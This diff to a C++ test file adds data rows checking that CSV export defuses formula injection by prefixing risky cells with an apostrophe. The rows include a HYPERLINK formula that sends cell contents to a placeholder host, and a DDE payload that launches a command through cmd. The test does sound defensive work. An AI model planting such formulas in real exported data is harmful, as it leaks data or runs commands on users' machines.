@@ -197,6 +197,21 @@ void TestResultsFormats::csvQuotesOnlyWhatNeedsIt_data()
                                  << " Ann ";
     QTest::newRow("non-Latin") << "李小龍"
                                << "李小龍";
+    // Cells a spreadsheet would run as formulas start with an apostrophe.
+    QTest::newRow("hyperlink formula") << "=HYPERLINK(\"http://x/?\"&A1,\"Click\")"
+                                       << "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"Click\"\")\"";
+    QTest::newRow("command formula") << "+cmd|' /C calc'!A0"
+                                     << "'+cmd|' /C calc'!A0";
+    QTest::newRow("minus") << "-2+3"
+                           << "'-2+3";
+    QTest::newRow("at") << "@SUM(A1)"
+                        << "'@SUM(A1)";
+    QTest::newRow("tab first") << "\tAnn"
+                               << "'\tAnn";
+    QTest::newRow("carriage return first") << "\rAnn"
+                                           << "\"'\rAnn\"";
+    QTest::newRow("sign inside") << "Ann-Lee+1=2@x"
+                                 << "Ann-Lee+1=2@x";
 }
 
 void TestResultsFormats::csvQuotesOnlyWhatNeedsIt()
